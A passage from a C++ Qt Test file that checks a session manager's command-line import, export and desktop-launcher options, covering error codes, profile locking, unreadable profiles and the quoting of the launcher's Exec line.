        const QByteArray before = readAll(target + "/settings.json");
        const QString path = fresh("dup") + ".json";
        // Another id, but the same name and folder as a session of the profile. Folder and name
        // are used to refer to sessions, so the pair must stay unique.
        QVERIFY(writeAll(path, json(QJsonObject{{"schema", 1}, {"sessions", QJsonArray{session("x", "Twin", "A")}}})));
        // With consent given, the code 1 can only come from the duplicate and not from a question
        // about the content.
        const Run result = run({"--config", target, "--import", path, "--trust-import"});
        QCOMPARE(result.code, 1);
        QCOMPARE(result.err, QByteArray("Duplicate session: Twin\n"));
        QCOMPARE(readAll(target + "/settings.json"), before);
    }

    void aSaveThatCannotTakeTheLockFails()
    {
        const QString target = profile();
        const QString path = fresh("plain") + ".json";
        // A folder name needs no consent, so the run gets as far as saving, which is the step
        // under test.
        QVERIFY(writeAll(path, json(QJsonObject{{"schema", 1}, {"folders", QJsonArray{"New"}}})));
        // Holds the profile's lock from the test process, as a second running program would. It is
        // released when the object goes out of scope, after the last check.
        QLockFile lock(target + "/settings.lock");
        QVERIFY(lock.tryLock(0));
        const Run result = run({"--config", target, "--import", path});
        QCOMPARE(result.code, 1);
        QCOMPARE(result.err, QByteArray("Another instance is saving this profile.\n"));
    }

    void exportToAMissingFolderFails()
    {
        const Run result = run({"--config", profile(), "--export", dir.filePath("no/such/dir/out.json")});
        QCOMPARE(result.code, 1);
        // The wording comes from the system and is not fixed here; there must be a message, and it
        // must end its line.
        QVERIFY(result.err.endsWith('\n') && result.err.size() > 1);
        // The export must not create the missing folders on its way to failing.
        QVERIFY(!QFile::exists(dir.filePath("no")));
    }

    void anUnreadableProfileStopsEveryRun_data()
    {
        QTest::addColumn<QStringList>("arguments");
        // With a readable profile this would be wrong use and give code 2. Here 1 is expected, so
        // the profile is loaded before the options are judged.
        QTest::newRow("launcher with no session") << QStringList{"--create-shortcut", "x.desktop"};
        QTest::newRow("launcher") << QStringList{"--create-shortcut", "x.desktop", "-s", "Solo"};
        // The file to import does not exist, but the message must be about the profile, which
        // shows again that loading comes first.
        QTest::newRow("import") << QStringList{"--import", "whatever.json", "--trust-import"};
        QTest::newRow("export") << QStringList{"--export", "out.json"};
    }

    void anUnreadableProfileStopsEveryRun()
    {
        QFETCH(QStringList, arguments);
        const QString broken = fresh("broken");
        // The schema is the text "1" and not the number 1, which is enough to make the profile
        // unusable although the rest is well formed.
        QVERIFY(writeAll(broken + "/settings.json", "{\"schema\": \"1\", \"sessions\": []}"));
        const Run result = run(QStringList{"--config", broken} + arguments);
        QCOMPARE(result.code, 1);
        QCOMPARE(result.err, unloadable);
        // The file must keep its exact bytes: a profile that cannot be read must not be replaced
        // by a new one.
        QCOMPARE(readAll(broken + "/settings.json"), QByteArray("{\"schema\": \"1\", \"sessions\": []}"));
        QVERIFY(!QFile::exists(dir.filePath("x.desktop")));
        QVERIFY(!QFile::exists(dir.filePath("out.json")));
    }

    void launcherNamesTheAbsoluteProfileAndTheSessionId()
    {
        const QString target = profile();
        // The program is given a relative path, while the launcher must hold the absolute one,
        // since a desktop starts it from some other folder.
        const QString relative = QDir(dir.path()).relativeFilePath(target);
        const QString file = fresh("launcher") + ".desktop";
        const Run result = run({"--config", relative, "--session", "Solo host \"$x\" %f", "--create-shortcut", file});
        QCOMPARE(result.code, 0);
        QCOMPARE(result.err, QByteArray());
        QCOMPARE(result.out, QByteArray());
        const QByteArray text = readAll(file);
        QVERIFY2(text.contains("\nName=Solo host \"$x\" %f\n"), text.constData());
        // Names env, the program and the profile by absolute path, each in quotes. The session is
        // written by its id and not by its name, so a later rename does not break the launcher and
        // the special characters stay out of the command.
        const QByteArray exec = "\nExec=" + QFile::encodeName(QStandardPaths::findExecutable("env")).prepend('"')
            + "\" \"" + QFile::encodeName(QFileInfo(program).absoluteFilePath()) + "\" --config \""
            + QFile::encodeName(target) + "\" --open-session \"33333333-3333-4333-8333-333333333333\"\n";
        QVERIFY2(text.contains(exec), text.constData());
        // Mode 0700, again with the flags for the owner and for the current user. The right to
        // execute is there because the file is a launcher.
        QCOMPARE(QFile::permissions(file),
                 QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadUser | QFile::WriteUser
                     | QFile::ExeUser);
    }

    void launcherNeedsExactlyOneUniqueSession_data()
    {
        QTest::addColumn<QStringList>("sessions");
        QTest::addColumn<int>("code");
        QTest::addColumn<QByteArray>("error");
        const QByteArray once = "Use exactly one --open-session with --create-shortcut.\n";
        QTest::newRow("none") << QStringList() << 2 << once;
        // The same reference given twice is still two uses of the option. Repeats are counted and
        // not merged, so this is wrong use and gives 2.
        QTest::newRow("same value twice") << QStringList{"A/Twin", "A/Twin"} << 2 << once;
        // Used correctly but not resolvable: the profile has "Twin" in folders A and B. That is a
        // failed run with code 1, and the message offers the two forms tested in the next rows.
        QTest::newRow("bare name of two")
            << QStringList{"Twin"} << 1
            << QByteArray("More than one session matches. Use its folder/name or stable ID: Twin\n");
        QTest::newRow("folder path") << QStringList{"B/Twin"} << 0 << QByteArray();
        QTest::newRow("stable id") << QStringList{"11111111-1111-4111-8111-111111111111"} << 0 << QByteArray();
    }

    void launcherNeedsExactlyOneUniqueSession()
    {
        QFETCH(QStringList, sessions);
        QFETCH(int, code);
        QFETCH(QByteArray, error);
        const QString file = fresh("launcher") + ".desktop";
        QStringList arguments{"--config", profile(), "--create-shortcut", file};
        for (const QString &reference : sessions)
            arguments << "--open-session" << reference;
        const Run result = run(arguments);
        QCOMPARE(result.code, code);
        QCOMPARE(result.err, error);
        // The file must exist exactly when the run succeeded, so a refused one leaves nothing
        // behind.
        QCOMPARE(QFile::exists(file), code == 0);
    }

    void onlyTheFirstWindowlessRunRuns()
    {
        const QString target = profile();
        const QString settings = target + "/settings.json";
        const QByteArray before = readAll(settings);
        const QString importFile = fresh("import") + ".json";
        QVERIFY(writeAll(importFile, json(QJsonObject{{"schema", 1}, {"folders", QJsonArray{"Imported"}}})));
        const QString launcher = fresh("launcher") + ".desktop";
        const QString exported = fresh("export") + ".json";

        // All three windowless options at once. The launcher is written; the import and the export
        // after it are passed over without an error.
        QCOMPARE(run({"--config", target, "-s", "Solo host \"$x\" %f", "--create-shortcut", launcher, "--import",
                      importFile, "--export", exported})
                     .code,
                 0);
        QVERIFY(QFile::exists(launcher));
        QCOMPARE(readAll(settings), before);
        QVERIFY(!QFile::exists(exported));

        // The export stands first on the command line and still it is the import that runs. The
        // order is therefore fixed in the program: launcher, then import, then export.
        QCOMPARE(run({"--config", target, "--export", exported, "--import", importFile}).code, 0);
        QVERIFY(readAll(settings).contains("Imported"));
        QVERIFY(!QFile::exists(exported));
    }
};

// The test itself needs no display: it starts other processes and uses plain sockets, for which an
// application object without a GUI is enough.
QTEST_GUILESS_MAIN(WindowlessTest)
#include "tst_windowless.moc"
